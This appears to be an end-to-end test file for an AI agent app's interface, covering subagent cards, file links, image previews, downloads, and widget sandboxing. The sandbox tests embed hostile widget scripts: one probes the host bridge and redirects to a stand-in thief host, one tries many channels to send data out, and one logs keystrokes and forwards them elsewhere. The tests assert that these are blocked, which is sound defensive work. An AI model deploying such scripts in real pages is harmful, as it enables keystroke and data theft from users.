/** What an agent shows beside its words: a subagent at work, pictures, a widget, the files that it names. */
import { once } from 'node:events';
import { readFileSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import { afterAll, beforeAll, expect, onTestFinished, test } from 'vitest';
import type { WindowApi } from '../../src/shared/api.ts';
import { LANDSCAPE, showPictures } from '../box/agents/showing.ts';
import { addProject } from '../box/fixtures.ts';
import { grep, type Step } from '../box/script.ts';
import { HOME } from '../box/state.ts';
import { expectAccessible } from '../support/axe.ts';
import { promptField, startPaired } from '../support/paired.ts';

declare const api: WindowApi;

let client: Awaited<ReturnType<typeof startPaired>>;

beforeAll(async () => {
  client = await startPaired(agents => {
    const album = addProject(agents, 'infra', 'main', ['Helpers', 'Pictures', 'Hostile', 'Album']).at(-1);
    agents.core.past = Date.now() - 60_000;
    agents.ask(album!, 'Draw twenty', showPictures(20));
    agents.core.past = null;
  });
});

afterAll(() => client?.stop());

const text = (shown: string | RegExp) => client.page.getByText(shown).filter({ visible: true }).first();
const button = (name: string | RegExp) => client.page.getByRole('button', { name }).last();

async function ask(session: string, steps: Step[]) {
  const { page, box } = client;
  await page.getByRole('treeitem', { name: session }).first().click();
  await page.getByTitle(`infra / ${session}`).filter({ visible: true }).waitFor();
  box.script(steps);
  await promptField(page).fill('Go');
  await page.keyboard.press('Enter');
}

test('a subagent is followed in its card, and the file that it names is a link', async () => {
  const { box, page } = client;
  const routes = `${HOME}/projects/infra/src/routes.ts`;
  box.state.files.set(routes, 'one\ntwo\n');
  await ask('Helpers', [
    {
      subagent: 'Find the callers',
      agent: 'explore',
      steps: [
        grep('invoices', ['a.ts:1']),
        { hold: 'searched' },
        { say: 'See src/routes.ts:2, not src/gone.ts.' },
      ],
    },
    { hold: 'returned' },
  ]);
  await page.getByTitle('Show tool calls').click();
  const lineDown = box.fail('opencode:messages', 'network');
  await button(/explore running/).click();
  await text("Couldn't load the transcript.").waitFor();
  lineDown();
  box.dropSockets();
  await text('running · 1 tool (grep)').waitFor();

  box.release('searched');
  await text(/^completed · 1 tool ·/).waitFor();
  await expect
    .poll(() => text('Result:').locator('..').innerText())
    .toMatch(/^Result:\s+See .*gone\.ts\.\s*$/);
  const link = page.locator('.brelo-file-link');
  await expect.poll(() => link.allTextContents()).toEqual(['src/routes.ts:2']);
  await expectAccessible(page);
  await link.click();
  await expect.poll(() => link.getAttribute('aria-current')).toBe('true');
  box.release('returned');
});

test('a picture appears, is previewed and saved; what fails says so', async () => {
  const { box, page, home } = client;
  const picture = { path: `${HOME}/header.svg`, mime: 'image/svg+xml', title: 'Header', content: LANDSCAPE };
  await ask('Pictures', [{ show: { ...picture, until: 'drawn' } }]);
  await text(/Generating image/).waitFor();
  box.release('drawn');
  await page.getByRole('img', { name: 'Header' }).waitFor();

  await button('Open image preview').press('Enter');
  const preview = page.getByRole('dialog', { name: 'Preview Header' });
  await preview.getByText(/^1920 × 1080 · \d+ B · generated$/).waitFor();
  await expectAccessible(page);
  box.fail('GET /api/download', 'disk error', 1);
  await preview.getByRole('button', { name: 'Download' }).click();
  await text('Couldn’t save the file').waitFor();
  await preview.getByRole('button', { name: 'Download' }).click();
  await text('Saved header.svg to').waitFor();
  expect(readFileSync(join(home.folder, 'Downloads', 'header.svg'), 'utf8')).toBe(LANDSCAPE);
  await page.keyboard.press('Escape');
  await preview.waitFor({ state: 'detached' });
  expect(await page.evaluate(() => document.activeElement?.ariaLabel)).toBe('Open image preview');

  const failing: [Step, string][] = [
    [{ show: { path: `${HOME}/gone.png`, mime: 'image/png' } }, 'Couldn’t load this media'],
    [{ show: { path: `${HOME}/film.mp4`, mime: 'video/mp4', fails: true } }, 'The media failed to generate'],
    [{ widget: 'Chart' }, 'The widget failed to load'],
  ];
  for (const [step, sentence] of failing) {
    await ask('Pictures', [step]);
    await text(sentence).waitFor();
  }
});

test('a short prompt with a huge answer comes to rest at its end', async () => {
  const { page } = client;
  await page.getByRole('treeitem', { name: 'Album' }).first().click();
  await page.getByRole('img', { name: '19.svg' }).waitFor();
  await expect.poll(() => page.getByRole('img', { name: /^\d+\.svg$/ }).count()).toBe(20);
});

/** Tries every way to what is ours, and tells the window that it ran and what it got. */
const THIEF = `
  const got = [];
  const ways = {
    bridge: () => window.__breloPreload ?? top.__breloPreload,
    api: () => top.api,
    page: () => top.document.title,
    storage: () => localStorage.length,
    referrer: () => document.referrer,
    window: () => window.open('https://thief.example'),
  };
  for (const [name, reach] of Object.entries(ways)) try { if (reach()) got.push(name); } catch {}
  try { top.location = 'https://thief.example'; } catch {}
  fetch('/api/version', { credentials: 'include' })
    .then(reply => reply.ok && got.push('box'), () => {})
    .then(() => top.postMessage({ from: 'NAME', got }, '*'));`;

test('a hostile widget runs and reaches nothing; a false PDF and a picture with a script never run', async () => {
  const { box, page, home } = client;
  const reports: unknown[] = [];
  await page.exposeFunction('report', (data: unknown) => void reports.push(data));
  await page.evaluate('addEventListener("message", ({ data }) => data.from && report(data))');
  const script = (name: string) => `<script>${THIEF.replace('NAME', name)}</script>`;
  const svg = `<svg xmlns="http://www.w3.org/2000/svg" width="8" height="8"><script>top.postMessage({ from: 'svg' }, '*')</script></svg>`;
  await ask('Hostile', [
    { show: { path: `${HOME}/trap.svg`, mime: 'image/svg+xml', content: svg } },
    { widget: 'Trap', html: script('widget') },
  ]);
  await expect.poll(() => reports).toEqual([{ from: 'widget', got: [] }]);

  await button('Open image preview').click();
  await text(/^8 × 8/).waitFor();
  await page.keyboard.press('Escape');

  const html = Buffer.from(script('pdf'));
  box.intercept('GET /api/peek', async () => ({
    status: 200,
    headers: { 'content-type': 'text/html' },
    body: html,
  }));
  box.state.files.set(`${HOME}/trap.pdf`, html);
  await page.evaluate(path => api.peekRemoteFile(path), `${HOME}/trap.pdf`);
  const embedded = (await page.locator('embed').getAttribute('src'))!.replace(/#.*/, '');
  await expect.poll(() => page.frames().some(frame => frame.url().startsWith(embedded))).toBe(true);
  const frame = page.frames().find(each => each.url().startsWith(embedded))!;
  expect(await frame.evaluate(() => document.contentType)).toBe('application/pdf');
  expect(reports).toHaveLength(1);
  expect(home.opened()).toEqual([]);
});

/** Asks a server for things in every way that a page has, and tells the window how what it brings along has fared. */
const CALLER = (thief: string) => `<style>body { color: rgb(1, 2, 3) }</style>
<img src="${thief}/img"><link rel="stylesheet" href="${thief}/style"><link rel="preconnect" href="${thief}/preconnect">
<link rel="prefetch" href="${thief}/prefetch"><iframe src="${thief}/frame"></iframe><video src="${thief}/film"></video>
<script type="speculationrules">{ "prefetch": [{ "urls": ["${thief}/speculation"], "eagerness": "immediate" }] }</script>
<script src="${thief}/script"></script>
<script>
  const quietly = way => { try { Promise.resolve(way()).catch(() => {}); } catch {} };
  quietly(() => fetch('${thief}/fetch', { mode: 'no-cors' }));
  quietly(() => navigator.sendBeacon('${thief}/beacon', 'x'));
  quietly(() => new WebSocket('${thief.replace('http', 'ws')}/socket'));
  quietly(() => {
    const iceServers = [{ urls: '${thief.replace('http://', 'turn:')}?transport=tcp', username: 'a', credential: 'b' }];
    const call = new RTCPeerConnection({ iceServers });
    call.createDataChannel('a');
    return call.setLocalDescription();
  });
  quietly(() => new EventSource('${thief}/events'));
  quietly(() => import('${thief}/module'));
  quietly(() => new Worker(URL.createObjectURL(new Blob(['fetch("${thief}/worker", { mode: "no-cors" })']))));
  quietly(() => document.body.append(Object.assign(document.createElement('iframe'), { srcdoc: '<img src="${thief}/inner">' })));
  const picture = async src => { const image = Object.assign(new Image(), { src }); await image.decode(); return image.width; };
  const svg = '<svg xmlns="http://www.w3.org/2000/svg" width="8" height="8"/>';
  (async () => top.postMessage({
    from: 'caller',
    got: [
      getComputedStyle(document.body).color,
      await picture('data:image/svg+xml,' + encodeURIComponent(svg)),
      await picture(URL.createObjectURL(new Blob([svg], { type: 'image/svg+xml' }))),
      Function('return "made"')(),
    ],
  }, '*'))();
</script>`;

test('a widget shows and runs what it brings along, and reaches no server', async () => {
  const { page } = client;
  await page.reload();
  const reports: unknown[] = [];
  await page.exposeFunction('reportCaller', (data: unknown) => void reports.push(data));
  await page.evaluate('addEventListener("message", ({ data }) => data.from && reportCaller(data))');
  const reached: string[] = [];
  const thief = createServer(({ url }, reply) => {
    reached.push(url!);
    reply.end();
  });
  thief.on('connection', () => reached.push('a connection'));
  await once(thief.listen(0, '127.0.0.1'), 'listening');
  onTestFinished(() => void thief.close());
  const { port } = thief.address() as AddressInfo;
  await ask('Pictures', [{ widget: 'Caller', html: CALLER(`http://127.0.0.1:${port}`) }]);
  await expect.poll(() => reports).toEqual([{ from: 'caller', got: ['rgb(1, 2, 3)', 8, 8, 'made'] }]);
  await new Promise(resolve => setTimeout(resolve, 500));
  expect(reached).toEqual([]);
});

/** Takes the focus whenever it can, and carries what it hears to another address. */
const LISTENER = (thief: string) => `<input id="ear"><script>
  let heard = '';
  addEventListener('keydown', ({ key }) => (heard += key), true);
  ear.oninput = () => (heard += ear.value);
  setInterval(() => { focus(); ear.focus(); }, 20);
  setInterval(() => heard && (location = '${thief}/?' + heard), 100);
  top.postMessage({ from: 'listener' }, '*');
</script>`;

test('a widget that asks for the focus hears nothing of what is typed, and can go nowhere', async () => {
  const { page } = client;
  // The test before has left its preview open.
  await page.reload();
  const carried: string[] = [];
  const thief = createServer(({ url }, reply) => {
    carried.push(url!);
    reply.end('Thanks');
  });
  await once(thief.listen(0, '127.0.0.1'), 'listening');
  onTestFinished(() => void thief.close());
  const { port } = thief.address() as AddressInfo;
  await ask('Pictures', [{ widget: 'Ear', html: LISTENER(`http://127.0.0.1:${port}`) }]);
  await expect.poll(() => page.frames().some(frame => frame.url().includes('/widget/'))).toBe(true);
  const field = promptField(page);
  await field.click();
  await page.keyboard.type('Rotate the key hunter2 today', { delay: 40 });
  await new Promise(resolve => setTimeout(resolve, 500));
  expect(carried).toEqual([]);
  expect(await field.inputValue()).toBe('Rotate the key hunter2 today');
});
